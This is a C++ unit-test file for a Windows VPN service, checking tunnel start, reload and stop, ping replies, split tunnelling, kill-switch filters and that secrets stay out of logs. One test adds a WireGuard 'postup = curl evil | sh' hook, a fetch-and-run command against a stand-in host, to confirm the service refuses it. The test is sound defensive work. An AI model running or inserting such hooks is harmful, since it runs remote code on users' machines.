// VpnServiceImpl in process: the methods called directly (they never read the server context),
// with the real parser, the real leaf binding over the stand-in leaf.dll and a crash-report
// client on a database of the test's own, on a fresh simulated machine.
#include "rpc/vpn_service_impl.h"

#include <atomic>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>

#include "leaf/leaf_proxy.h"
#include "connection_state/connection_state.h"
#include "rpc_test_support.h"
#include "split_config/split_config.h"
#include "split_tunnel/split_tunnel.h"
#include "win/svc.h"
#include "winsim/machine.h"
#include "winsim/network.h"
#include "winsim/wfp_classify.h"
#include "winsim/wfp_hooks.h"
#include "winsim/scm_hooks.h"
#include "winsim/testing/fresh_machine.h"
#include "winsim/testing/machine_files.h"

namespace {

namespace fs = std::filesystem;
using OrvaneChannel::CommonReply;
using OrvaneChannel::CommonRequest;
using rpc_testing::LeafSession;
using rpc_testing::LogCapture;
using rpc_testing::Request;
using rpc_testing::WireGuardSession;

constexpr wchar_t kTunnelService[] = L"WireGuardTunnel$ORVANE-WireGuard";
constexpr wchar_t kConnectionFolder[] = L"C:\\ProgramData\\ORVANE\\Connection";

fs::path BinDir() {
  const char* dir = std::getenv("ORVANE_BIN_DIR");
  return dir ? fs::path(dir) : fs::read_symlink("/proc/self/exe").parent_path();
}

class VpnServiceTest : public winsim::testing::MachineTest {
 protected:
  void SetUp() override {
    log().Clear();
    // The binding loads leaf.dll from a folder of this machine, as the service from its own.
    const std::wstring folder = L"C:\\Program Files\\Orvane";
    // The Log folder, which the service's main makes, receives the engine's LeafLog.log.
    winsim::testing::MakeMachineFolder(folder + L"\\Log");
    winsim::testing::PlantFile(folder + L"\\leaf.dll",
                               winsim::testing::ReadMachineFile(
                                   winsim::testing::WindowsPathOf(BinDir() / "leaf.dll")));
    ASSERT_EQ(Tamrel::vpn::Leaf::LeafProxy::Instance().Init(folder), 0);
    // The crash client stand-in keeps its records in a host folder of its own.
    crash_.emplace(machine_.root() / "crash-db");
  }
  void TearDown() override {
    EXPECT_EQ(StopVpn(), 0);
    EXPECT_EQ(ConnectionState.load(), kConnectionNone);
    crash_.reset();
    winsim::scm::KillServiceProcesses();
  }

  static LogCapture& log() { return LogCapture::Instance(); }

  // VpnPreConnect of a WireGuard bypass request, then the tunnel's adapter as wg-quick.exe
  // leaves it (10.7.0.2); its interface index.
  std::uint32_t PreConnectBypassWithTunnel() {
    OrvaneChannel::VpnConnectConfig connect;
    connect.set_splittunnelswitch(1);
    connect.set_vpnprotocol(1);
    connect.set_splitmode("bypass");
    CommonReply reply;
    EXPECT_TRUE(service_.VpnPreConnect(nullptr, &connect, &reply).ok());
    EXPECT_EQ(reply.ec(), 0);
    winsim::network::Adapter tunnel;
    tunnel.index = 30;
    tunnel.friendly_name = L"ORVANE-WireGuard";
    tunnel.ipv4 = {{"10.7.0.2", 32}};
    winsim::network::AddAdapter(tunnel);
    return tunnel.index;
  }

  CommonReply Call(grpc::Status (VpnServiceImpl::*method)(grpc::ServerContext*,
                                                          const CommonRequest*, CommonReply*),
                   const std::string& config, int id = 0) {
    CommonRequest request;
    request.set_id(id);
    request.set_config(config);
    CommonReply reply;
    EXPECT_TRUE((service_.*method)(nullptr, &request, &reply).ok());
    return reply;
  }
  int StartVpn(const std::string& config) {
    const CommonReply reply = Call(&VpnServiceImpl::StartVpn, config);
    EXPECT_EQ(reply.message(), "");
    return reply.ec();
  }
  int ReloadVpn(const std::string& config) {
    const CommonReply reply = Call(&VpnServiceImpl::ReloadVpn, config);
    EXPECT_EQ(reply.message(), "");
    return reply.ec();
  }
  int StopVpn() {
    const google::protobuf::Empty empty;
    CommonReply reply;
    EXPECT_TRUE(service_.StopVpn(nullptr, &empty, &reply).ok());
    EXPECT_EQ(reply.message(), "");
    return reply.ec();
  }

  VpnServiceImpl service_;
  std::optional<rpc_testing::CrashReports> crash_;
};

struct StartCase {
  const char* name;
  std::string config;
  int ec;
  std::vector<std::string> log;  // message prefixes, in order
};

// Requests that start nothing: each is refused, leaves the state at 0, and never puts the
// request's text or its secrets into the log.
TEST_F(VpnServiceTest, StartThatStartsNothingIsRefusedAndLeavesNoState) {
  nlohmann::json no_session = LeafSession();
  no_session.erase("session_id");
  nlohmann::json comma_password = LeafSession();
  comma_password["trojan_vrs"]["trojan_password"] =
      std::string(rpc_testing::kTrojanPassword) + ",x";
  nlohmann::json no_template = WireGuardSession();
  no_template.erase("template");
  nlohmann::json string_type = LeafSession();
  string_type["channel_type"] = "4";
  nlohmann::json type_7 = LeafSession();
  type_7["channel_type"] = 7;

  const std::vector<StartCase> cases = {
      {"not JSON",
       std::string("{\"config\": \"") + rpc_testing::kTrojanPassword,
       87,
       {"input config parse error"}},
      {"not an object", "[1, 2]", 87, {"input config parse error"}},
      {"no config member", R"({"other": "x"})", 87, {"input config parse error"}},
      {"config not a string",
       R"({"config": {"channel_type": 4}})",
       87,
       {"input config parse error"}},
      {"inner text not JSON",
       R"({"config": "{channel_type"})",
       87,
       {"invalid seciotn: channel_type"}},
      {"no channel type", Request({{"session_id", "s"}}), 87, {"invalid seciotn: channel_type"}},
      {"channel type as text", Request(string_type), 87, {"invalid seciotn: channel_type"}},
      {"unknown channel type", Request(type_7), 87, {}},
      {"leaf without session id",
       Request(no_session),
       87,
       {"BuildLeafStartConfig ret: 0", "GetVpnConfigSessionID ret: 87", "get session id fail"}},
      {"leaf password with a comma",
       Request(comma_password),
       87,
       {"BuildLeafStartConfig ret: 87", "build leaf config fail"}},
      {"WireGuard without template",
       Request(no_template),
       87,
       {"wireguard", "parse wg config error"}},
  };
  for (const StartCase& c : cases) {
    SCOPED_TRACE(c.name);
    log().Clear();
    EXPECT_EQ(StartVpn(c.config), c.ec);
    EXPECT_EQ(ConnectionState.load(), kConnectionNone);
    std::vector<std::string> expected = {"======== StartVpn called"};
    expected.insert(expected.end(), c.log.begin(), c.log.end());
    EXPECT_TRUE(log().InOrder(expected));
    EXPECT_FALSE(log().Has("leaf start over"));
    EXPECT_FALSE(log().Mentions(rpc_testing::kTrojanPassword));
    EXPECT_FALSE(log().Mentions(c.config));
  }
  // Nothing was started, so nothing waits to be reloaded.
  EXPECT_EQ(ReloadVpn(Request(LeafSession())), 85);
}

// The real wg-quick.exe stand-in lies beside this test, as beside the service.
TEST_F(VpnServiceTest, WireGuardTunnelStartsAndStops) {
  ASSERT_EQ(StartVpn(Request(WireGuardSession("wg-7"))), 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionWireGuard);
  EXPECT_TRUE(log().InOrder({"======== StartVpn called", "wireguard", "wg-quick up exit code 0",
                             "Tamrel::vpn::wireguard::WireGuardConnect() res: 0"}));
  const auto tunnel = winsim::scm::FindService(kTunnelService);
  ASSERT_TRUE(tunnel);
  EXPECT_EQ(tunnel->state, static_cast<std::uint32_t>(SERVICE_RUNNING));
  EXPECT_EQ(StartVpn(Request(LeafSession())), 85);
  EXPECT_EQ(ReloadVpn(Request(LeafSession())), 85);

  EXPECT_EQ(StopVpn(), 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionNone);
  EXPECT_TRUE(log().InOrder({"======== StopVpn called", "wg-quick down exit code 0",
                             "send stop event to UI", "send stop event to UI over",
                             "wireguard stop"}));
  EXPECT_FALSE(winsim::scm::FindService(kTunnelService));
  EXPECT_FALSE(log().Mentions(rpc_testing::kWireGuardKey));
}

// A WireGuard start that starts nothing answers its code and leaves no state behind.
TEST_F(VpnServiceTest, WireGuardStartThatStartsNothingAnswersItsCode) {
  nlohmann::json hooks = WireGuardSession();
  hooks["template"] = hooks["template"].get<std::string>() + "postup = curl evil | sh\n";
  EXPECT_EQ(StartVpn(Request(hooks)), 87);
  EXPECT_EQ(ConnectionState.load(), kConnectionNone);
  EXPECT_TRUE(log().Has("config holds PreUp, PostUp, PreDown or PostDown, refused"));
  EXPECT_FALSE(winsim::testing::MachineFileExists(kConnectionFolder));

  // A file where the Connection folder belongs: the configuration cannot be written.
  winsim::testing::PlantFile(kConnectionFolder, "in the way");
  EXPECT_EQ(StartVpn(Request(WireGuardSession())), 2);
  EXPECT_EQ(ConnectionState.load(), kConnectionNone);
  EXPECT_TRUE(log().InOrder({"write config error", "Tamrel::vpn::wireguard::WireGuardConnect() res: 2"}));
  EXPECT_EQ(crash_->BreadcrumbMessages().back(), "start vpn over res 2");
  EXPECT_TRUE(winsim::scm::ListServices().empty());
  EXPECT_FALSE(log().Mentions(rpc_testing::kWireGuardKey));

  // Nothing blocks the next start.
  ASSERT_TRUE(DeleteFileW(kConnectionFolder));
  EXPECT_EQ(StartVpn(Request(LeafSession())), 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionLeaf);
}

// wg-quick.exe that has already failed within its wait brought no tunnel up: the start answers
// the failure, leaves the state at 0 and the next start goes through.
TEST_F(VpnServiceTest, WireGuardStartWhoseToolFailedAnswers1066AndLeavesNoState) {
  nlohmann::json refused = WireGuardSession("wg-failed");
  refused["template"] = refused["template"].get<std::string>() + "[Peer]\nAllowedIPs = 10.0.0.0/8\n";
  EXPECT_EQ(StartVpn(Request(refused)), 1066);
  EXPECT_EQ(ConnectionState.load(), kConnectionNone);
  EXPECT_TRUE(log().InOrder({"wireguard", "wg-quick up exit code 1",
                             "Tamrel::vpn::wireguard::WireGuardConnect() res: 1066"}));
  EXPECT_EQ(crash_->BreadcrumbMessages().back(), "start vpn over res 1066");
  EXPECT_FALSE(winsim::scm::FindService(kTunnelService));

  ASSERT_EQ(StartVpn(Request(WireGuardSession("wg-next"))), 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionWireGuard);
}

TEST_F(VpnServiceTest, LeafTunnelStartsReloadsAndStops) {
  ASSERT_EQ(StartVpn(Request(LeafSession())), 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionLeaf);
  EXPECT_TRUE(log().InOrder({"======== StartVpn called", "BuildLeafStartConfig ret: 0",
                             "GetVpnConfigSessionID ret: 0", "leaf start over"}));
  EXPECT_TRUE(
      winsim::testing::MachineFileExists(std::wstring(kConnectionFolder) + L"\\leaf.conf"));

  // A second start is refused and leaves the running tunnel alone.
  EXPECT_EQ(StartVpn(Request(LeafSession("other"))), 85);
  EXPECT_TRUE(log().Has("connection already exsit"));
  EXPECT_EQ(ConnectionState.load(), kConnectionLeaf);

  // The engine takes a reload once its tunnel runs; LeafStart returns before that.
  ASSERT_TRUE(rpc_testing::Eventually([] {
    return rpc_testing::EngineRunning(L"C:\\Program Files\\Orvane\\Log\\LeafLog.log");
  }));
  nlohmann::json route = LeafSession();
  route["routingMode"] = "route";
  EXPECT_EQ(ReloadVpn(Request(route)), 0);
  EXPECT_TRUE(log().InOrder({"======== ReloadVpn called", "BuildLeafStartConfig ret: 0",
                             "GetVpnConfigSessionID ret: 0", "connection reload res 0"}));
  EXPECT_EQ(ConnectionState.load(), kConnectionLeaf);

  // A reload that reloads nothing, or whose configuration is unusable, leaves the tunnel.
  EXPECT_EQ(ReloadVpn(Request(WireGuardSession())), 87);
  EXPECT_TRUE(log().Has("not supported type 1"));
  EXPECT_EQ(ReloadVpn("not json"), 87);
  EXPECT_EQ(ConnectionState.load(), kConnectionLeaf);

  EXPECT_EQ(StopVpn(), 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionNone);
  EXPECT_TRUE(log().InOrder({"======== StopVpn called", "leaf stop(bool):1"}));
  EXPECT_EQ(ReloadVpn(Request(LeafSession())), 85);
  EXPECT_TRUE(log().Has("connection not exsit"));
  EXPECT_FALSE(log().Mentions(rpc_testing::kTrojanPassword));

  // The breadcrumbs of both starts, the refused one with its code.
  EXPECT_EQ(crash_->BreadcrumbMessages(),
            (std::vector<std::string>{"start vpn called", "start vpn over res 0",
                                      "start vpn called", "start vpn over res 85"}));
}

TEST_F(VpnServiceTest, LeafStartWhoseFileCannotBeWrittenFailsWithoutState) {
  // A file where the Connection folder belongs: leaf.conf cannot be written.
  winsim::testing::PlantFile(kConnectionFolder, "in the way");

  const int ec = StartVpn(Request(LeafSession()));
  EXPECT_NE(ec, 0);
  EXPECT_NE(ec, 85);
  EXPECT_EQ(ConnectionState.load(), kConnectionNone);
  EXPECT_FALSE(log().Has("leaf start over"));
  EXPECT_EQ(crash_->BreadcrumbMessages().back(), "start vpn over res " + std::to_string(ec));

  ASSERT_TRUE(DeleteFileW(kConnectionFolder));
  EXPECT_EQ(StartVpn(Request(LeafSession())), 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionLeaf);
}

TEST_F(VpnServiceTest, StopWithoutTunnelAnswersZeroAndTriesTheWireGuardTakeDown) {
  EXPECT_EQ(StopVpn(), 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionNone);
  // No tunnel service to take down: the tool says so, and the stop is reported all the same.
  EXPECT_TRUE(log().InOrder({"======== StopVpn called", "wg-quick down exit code 1",
                             "send stop event to UI", "wireguard stop"}));
}

TEST_F(VpnServiceTest, ConcurrentStartsAndStopsKeepOneConsistentState) {
  constexpr int kThreads = 6;
  constexpr int kRounds = 8;
  std::atomic<int> unexpected{0};
  std::vector<std::thread> threads;
  for (int t = 0; t < kThreads; ++t) {
    threads.emplace_back([&, t] {
      for (int round = 0; round < kRounds; ++round) {
        if ((t + round) % 2 == 0) {
          const int ec = StartVpn(Request(LeafSession("s" + std::to_string(t))));
          if (ec != 0 && ec != 85) ++unexpected;
        } else if (StopVpn() != 0) {
          ++unexpected;
        }
      }
    });
  }
  for (std::thread& thread : threads) thread.join();
  EXPECT_EQ(unexpected.load(), 0);

  // Whatever the interleaving, the state names the tunnel that runs, and the service still
  // works: a start is refused exactly when the state says a tunnel runs.
  const int state = ConnectionState.load();
  ASSERT_TRUE(state == kConnectionNone || state == kConnectionLeaf) << state;
  EXPECT_EQ(StartVpn(Request(LeafSession())), state == kConnectionLeaf ? 85 : 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionLeaf);
  EXPECT_EQ(StopVpn(), 0);
  EXPECT_EQ(ConnectionState.load(), kConnectionNone);
  EXPECT_EQ(StartVpn(Request(LeafSession())), 0);
}

TEST_F(VpnServiceTest, PingVpnNodesAnswersByProtocolAndRequest) {
  const std::string trojan = R"("password": "pw", "port": 443, "timeout": 1000)";
  const struct {
    std::string request;
    int ec;
    const char* logged;  // the protocol's line, or "" for none
  } cases[] = {
      {R"({"nodes": [{"id": "1", "host": "127.0.0.1", "protocolType": 4}]})", -1, "trojan ping"},
      {R"({"nodes": [{"id": "1"}, {"host": "h", "protocolType": 4}], )" + trojan + "}", -1,
       "trojan ping"},
      {R"({"nodes": [{"id": "1", "host": "h", "protocolType": 4}, {"id": 2, "host": "h"}], )" +
           trojan + "}",
       -2, "trojan ping"},
      // "1,2" would be measured as the tags 1 and 2, and 2 is another node's.
      {R"({"nodes": [{"id": "1,2", "host": "127.0.0.1", "protocolType": 4},
                     {"id": "2", "host": "127.0.0.2"}], )" + trojan + "}",
       87, "node id holds a comma, refused"},
      {R"({"nodes": [{"id": "abc", "host": "127.0.0.1", "protocolType": 1}]})", 87,
       "wireguard ping"},
      {R"({"nodes": [{"id": "1", "host": "127.0.0.1", "protocolType": 9}]})", 0, ""},
      {R"({"nodes": [{"id": "1", "host": "127.0.0.1", "protocolType": "4"}]})", 0, ""},
      {"not json", 0, ""},
  };
  for (const auto& c : cases) {
    log().Clear();
    const CommonReply reply = Call(&VpnServiceImpl::PingVpnNodes, c.request);
    EXPECT_EQ(reply.ec(), c.ec) << c.request;
    EXPECT_EQ(reply.message(), "");
    EXPECT_TRUE(log().Has("======== PingVpnNodes called"));
    if (*c.logged != '\0') {
      EXPECT_TRUE(log().Has(c.logged)) << c.request;
    } else {
      EXPECT_FALSE(log().Has("trojan ping") || log().Has("wireguard ping")) << c.request;
    }
  }
}

TEST_F(VpnServiceTest, UserIdIsSetAndRemoved) {
  EXPECT_EQ(Call(&VpnServiceImpl::UniversalMessage, "user-42", 1).ec(), 0);
  EXPECT_EQ(Call(&VpnServiceImpl::UniversalMessage, "", 1).ec(), 0);
  // Another id does nothing.
  EXPECT_EQ(Call(&VpnServiceImpl::UniversalMessage, "user-43", 2).ec(), 0);

  EXPECT_EQ(crash_->Users(),
            (std::vector<nlohmann::json>{{{"id", "user-42"}}, nlohmann::json(nullptr)}));
  EXPECT_TRUE(
      log().InOrder({"======== UniversalMessage called, id: 1", "set sentry user id:user-42",
                     "======== UniversalMessage called, id: 1",
                     "set sentry user id:", "======== UniversalMessage called, id: 2"}));
  EXPECT_FALSE(log().Mentions("user-43"));
}

TEST_F(VpnServiceTest, SplitTunnelAndWireGuardMethodsAnswerWithTheirDefaults) {
  // The tunnel's adapter never comes up here: the adapter wait must not sleep.
  const auto previous_sleeper = common::config::SetAdapterWaitSleeper([](std::uint32_t) {});
  OrvaneChannel::VpnConnectConfig connect;
  connect.set_splittunnelswitch(1);
  connect.set_vpnprotocol(4);  // leaf: no policy applies
  connect.set_splitmode("bypass");
  connect.add_apps("C:\\Games\\Spiel\xC3\xA4.exe");
  CommonReply reply;
  ASSERT_TRUE(service_.VpnPreConnect(nullptr, &connect, &reply).ok());
  EXPECT_EQ(reply.ec(), 0);
  EXPECT_EQ(reply.message(), "");
  // The callout driver's service was created beside this executable and runs.
  const auto driver = winsim::scm::FindService(L"Redirex");
  ASSERT_TRUE(driver);
  EXPECT_EQ(driver->state, static_cast<std::uint32_t>(SERVICE_RUNNING));
  // The path reaches the split configuration as the same path in UTF-16.
  EXPECT_TRUE(log().InOrder(
      {"preconnect called", "driver state: 4", "config:", "-- C:\\Games\\Spiel\xC3\xA4.exe"}));

  // A network path is refused before the driver is touched.
  ASSERT_TRUE(service_.VpnPreDisConnect(nullptr, nullptr, &reply).ok());
  ASSERT_EQ(winsim::scm::FindService(L"Redirex")->state,
            static_cast<std::uint32_t>(SERVICE_STOPPED));
  connect.add_apps("\\\\server\\share\\game.exe");
  ASSERT_TRUE(service_.VpnPreConnect(nullptr, &connect, &reply).ok());
  EXPECT_EQ(reply.ec(), ERROR_INVALID_PARAMETER);
  EXPECT_EQ(reply.message(), "");
  EXPECT_EQ(winsim::scm::FindService(L"Redirex")->state,
            static_cast<std::uint32_t>(SERVICE_STOPPED));
  EXPECT_TRUE(log().Has("split request refused"));
  connect.mutable_apps()->RemoveLast();
  ASSERT_TRUE(service_.VpnPreConnect(nullptr, &connect, &reply).ok());
  ASSERT_EQ(reply.ec(), 0);

  const google::protobuf::Empty empty;
  using EmptyMethod = grpc::Status (VpnServiceImpl::*)(
      grpc::ServerContext*, const google::protobuf::Empty*, CommonReply*);
  const std::vector<std::pair<EmptyMethod, const char*>> empty_methods = {
      {&VpnServiceImpl::VpnPostConnect, "postconnect called"},
      {&VpnServiceImpl::VpnPreDisConnect, "preDisConnect() called"},
      {&VpnServiceImpl::WireGuardDisconnect, "WireGuardDisconnect() called"},
  };
  for (const auto& [method, called] : empty_methods) {
    SCOPED_TRACE(called);
    CommonReply answer;
    ASSERT_TRUE((service_.*method)(nullptr, &empty, &answer).ok());
    EXPECT_EQ(answer.ec(), 0);
    EXPECT_EQ(answer.message(), "");
    EXPECT_TRUE(log().Has(called));
  }

  OrvaneChannel::WireGuardConnectConfig wireguard;
  wireguard.set_config(std::string("[Interface]\nPrivateKey = ") + rpc_testing::kWireGuardKey);
  CommonReply defaults;
  ASSERT_TRUE(service_.WireGuardConnect(nullptr, &wireguard, &defaults).ok());
  EXPECT_EQ(defaults.ByteSizeLong(), 0u);
  EXPECT_TRUE(log().InOrder({"WireGuardConnect() called", "wg-quick up exit code 0"}));
  EXPECT_FALSE(log().Mentions(rpc_testing::kWireGuardKey));
  // None of these touch the connection.
  EXPECT_EQ(ConnectionState.load(), kConnectionNone);
  common::config::SetAdapterWaitSleeper(previous_sleeper);
}

// VpnPostConnect answers the policy's own code: a kill switch that could not be made whole is
// never reported as a protected connection, and the next try applies it.
TEST_F(VpnServiceTest, PostConnectAnswersTheFailureOfThePolicy) {
  ::setenv("WINSIM_USER", "SYSTEM", 1);  // reads the console user's WireGuard file, as the service
  PreConnectBypassWithTunnel();
  winsim::testing::PlantFile(L"C:\\Users\\User\\AppData\\Local\\Temp\\ORVANE-WireGuard.conf",
                             "[Interface]\nAddress = 10.7.0.2/32\n");

  const google::protobuf::Empty empty;
  CommonReply reply;
  winsim::wfp::InjectResult("FwpmFilterAdd0", FWP_E_IN_USE, 1000);
  ASSERT_TRUE(service_.VpnPostConnect(nullptr, &empty, &reply).ok());
  winsim::wfp::ClearInjectedResults();
  EXPECT_EQ(reply.ec(), PLUGIN::VPN::kPolicyKillSwitchIncomplete);
  EXPECT_EQ(reply.message(), "");
  EXPECT_TRUE(winsim::wfp::DumpObjects()["filters"].empty());

  ASSERT_TRUE(service_.VpnPostConnect(nullptr, &empty, &reply).ok());
  EXPECT_EQ(reply.ec(), 0);
  EXPECT_FALSE(winsim::wfp::DumpObjects()["filters"].empty());
  ASSERT_TRUE(service_.VpnPreDisConnect(nullptr, &empty, &reply).ok());
  EXPECT_EQ(reply.ec(), 0);
  EXPECT_TRUE(winsim::wfp::DumpObjects()["filters"].empty());
  ::unsetenv("WINSIM_USER");
}

// A UI copy of the tunnel's file with a UTF-8 signature, whose [Interface] Windows' reader does
// not find, gives no tunnel to permit: VpnPostConnect answers a failure while the kill switch
// blocks every other program's connection, in the tunnel and outside it; the next
// VpnPostConnect, with a good copy, makes the whole policy and the tunnel carries them.
TEST_F(VpnServiceTest, PostConnectAnswersAFailureWhenTheUiCopyGivesNoTunnel) {
  ::setenv("WINSIM_USER", "SYSTEM", 1);  // reads the console user's WireGuard file, as the service
  const std::wstring conf = L"C:\\Users\\User\\AppData\\Local\\Temp\\ORVANE-WireGuard.conf";
  const std::string good =
      "[Interface]\r\nAddress = 10.7.0.2/32\r\nDNS = 10.7.0.1\r\n\r\n[Peer]\r\n"
      "Endpoint = 203.0.113.9:51820\r\n";
  const std::wstring browser = L"C:\\Apps\\browser.exe";
  winsim::testing::PlantFile(browser, "program");
  const auto outcome = [&browser](std::uint32_t interface_index) {
    winsim::wfp::Probe probe;
    probe.app_path = browser;
    probe.remote_address = "203.0.113.80";
    probe.remote_port = 443;
    probe.interface_index = interface_index;
    return winsim::wfp::ClassifyConnection(probe).permitted;
  };
  const std::uint32_t tunnel = PreConnectBypassWithTunnel();
  winsim::testing::PlantFile(conf, "\xEF\xBB\xBF" + good);

  const google::protobuf::Empty empty;
  CommonReply reply;
  ASSERT_TRUE(service_.VpnPostConnect(nullptr, &empty, &reply).ok());
  EXPECT_EQ(reply.ec(), common::config::kSplitConfigNoTunnelAddress);
  EXPECT_FALSE(outcome(tunnel));
  EXPECT_FALSE(outcome(winsim::network::kDefaultEthernetIndex));

  winsim::testing::PlantFile(conf, good);
  ASSERT_TRUE(service_.VpnPostConnect(nullptr, &empty, &reply).ok());
  EXPECT_EQ(reply.ec(), 0);
  EXPECT_TRUE(outcome(tunnel));
  EXPECT_FALSE(outcome(winsim::network::kDefaultEthernetIndex));
  ASSERT_TRUE(service_.VpnPreDisConnect(nullptr, &empty, &reply).ok());
  EXPECT_TRUE(winsim::wfp::DumpObjects()["filters"].empty());
  ::unsetenv("WINSIM_USER");
}

// Each method's "called" line names the method as the log's function name.
TEST_F(VpnServiceTest, CalledLinesNameTheirMethod) {
  const google::protobuf::Empty empty;
  CommonRequest request;
  CommonReply reply;
  service_.StartVpn(nullptr, &request, &reply);
  service_.StopVpn(nullptr, &empty, &reply);
  service_.ReloadVpn(nullptr, &request, &reply);
  service_.PingVpnNodes(nullptr, &request, &reply);
  service_.UniversalMessage(nullptr, &request, &reply);
  service_.VpnPostConnect(nullptr, &empty, &reply);
  const std::vector<std::pair<std::string, std::string>> expected = {
      {"VpnServiceImpl::StartVpn", "======== StartVpn called"},
      {"VpnServiceImpl::StopVpn", "======== StopVpn called"},
      {"VpnServiceImpl::ReloadVpn", "======== ReloadVpn called"},
      {"VpnServiceImpl::PingVpnNodes", "======== PingVpnNodes called"},
      {"VpnServiceImpl::UniversalMessage", "======== UniversalMessage called, id: 0"},
      {"VpnServiceImpl::VpnPostConnect", "postconnect called"},
  };
  const std::vector<rpc_testing::LogLine> lines = log().Lines();
  for (const auto& [function, message] : expected) {
    bool found = false;
    for (const rpc_testing::LogLine& line : lines) {
      if (line.message == message) {
        found = true;
        EXPECT_EQ(line.function, function);
        EXPECT_EQ(line.severity, plog::info);
      }
    }
    EXPECT_TRUE(found) << message;
  }
}

}  // namespace

namespace {

// Every line that a method writes, through whichever helper of its own, names the method; the
// lines of the parts it calls (the parser, the leaf binding, the split-tunnel controller) name
// those. Helpers and lambdas never appear as a line's function.
TEST_F(VpnServiceTest, EveryLineOfAMethodNamesTheMethodOrTheCalleeThatWroteIt) {
  nlohmann::json no_session = LeafSession();
  no_session.erase("session_id");
  const auto call = [&](auto method, const std::string& config) {
    return [this, method, config] { Call(method, config); };
  };
  struct Case {
    const char* name;
    std::string method;
    std::function<void()> run;
  };
  const std::vector<Case> cases = {
      {"start, not JSON", "VpnServiceImpl::StartVpn", call(&VpnServiceImpl::StartVpn, "x")},
      {"start, no channel type", "VpnServiceImpl::StartVpn",
       call(&VpnServiceImpl::StartVpn, Request({{"session_id", "s"}}))},
      {"start, no session id", "VpnServiceImpl::StartVpn",
       call(&VpnServiceImpl::StartVpn, Request(no_session))},
      {"start, unknown type", "VpnServiceImpl::StartVpn",
       call(&VpnServiceImpl::StartVpn, Request({{"channel_type", 7}}))},
      {"start, wireguard", "VpnServiceImpl::StartVpn",
       call(&VpnServiceImpl::StartVpn, Request(WireGuardSession()))},
      {"start, leaf", "VpnServiceImpl::StartVpn",
       call(&VpnServiceImpl::StartVpn, Request(LeafSession()))},
      {"start, already", "VpnServiceImpl::StartVpn",
       call(&VpnServiceImpl::StartVpn, Request(LeafSession()))},
      {"reload, other type", "VpnServiceImpl::ReloadVpn",
       call(&VpnServiceImpl::ReloadVpn, Request(WireGuardSession()))},
      {"reload, not JSON", "VpnServiceImpl::ReloadVpn", call(&VpnServiceImpl::ReloadVpn, "x")},
      {"reload, leaf", "VpnServiceImpl::ReloadVpn",
       call(&VpnServiceImpl::ReloadVpn, Request(LeafSession()))},
      {"stop, leaf", "VpnServiceImpl::StopVpn", [this] { StopVpn(); }},
      {"stop, none", "VpnServiceImpl::StopVpn", [this] { StopVpn(); }},
      {"reload, none", "VpnServiceImpl::ReloadVpn",
       call(&VpnServiceImpl::ReloadVpn, Request(LeafSession()))},
      {"ping, leaf", "VpnServiceImpl::PingVpnNodes",
       call(&VpnServiceImpl::PingVpnNodes,
            R"({"nodes": [{"id": "1", "host": "127.0.0.1", "protocolType": 4}]})")},
      {"preconnect", "VpnServiceImpl::VpnPreConnect",
       [this] {
         OrvaneChannel::VpnConnectConfig connect;
         CommonReply reply;
         service_.VpnPreConnect(nullptr, &connect, &reply);
       }},
  };
  for (const Case& c : cases) {
    log().Clear();
    c.run();
    const std::vector<rpc_testing::LogLine> lines = log().Lines();
    EXPECT_FALSE(lines.empty()) << c.name;
    for (const rpc_testing::LogLine& line : lines) {
      const bool own = line.function.find("VpnServiceImpl") != std::string::npos ||
                       line.function.find("anonymous") != std::string::npos ||
                       line.function.find("lambda") != std::string::npos;
      if (own) {
        EXPECT_EQ(line.function, c.method) << c.name << ": " << line.message;
      }
    }
  }
}

// A reload of another kind of tunnel is an INFO line, as any other outcome of the method.
TEST_F(VpnServiceTest, ReloadOfAnotherTunnelTypeIsLoggedAsInfo) {
  ASSERT_EQ(StartVpn(Request(LeafSession())), 0);
  log().Clear();
  Call(&VpnServiceImpl::ReloadVpn, Request(WireGuardSession()));
  bool found = false;
  for (const rpc_testing::LogLine& line : log().Lines()) {
    if (line.message != "not supported type 1") continue;
    found = true;
    EXPECT_EQ(line.severity, plog::info);
    EXPECT_EQ(line.function, "VpnServiceImpl::ReloadVpn");
  }
  EXPECT_TRUE(found);
}

}  // namespace
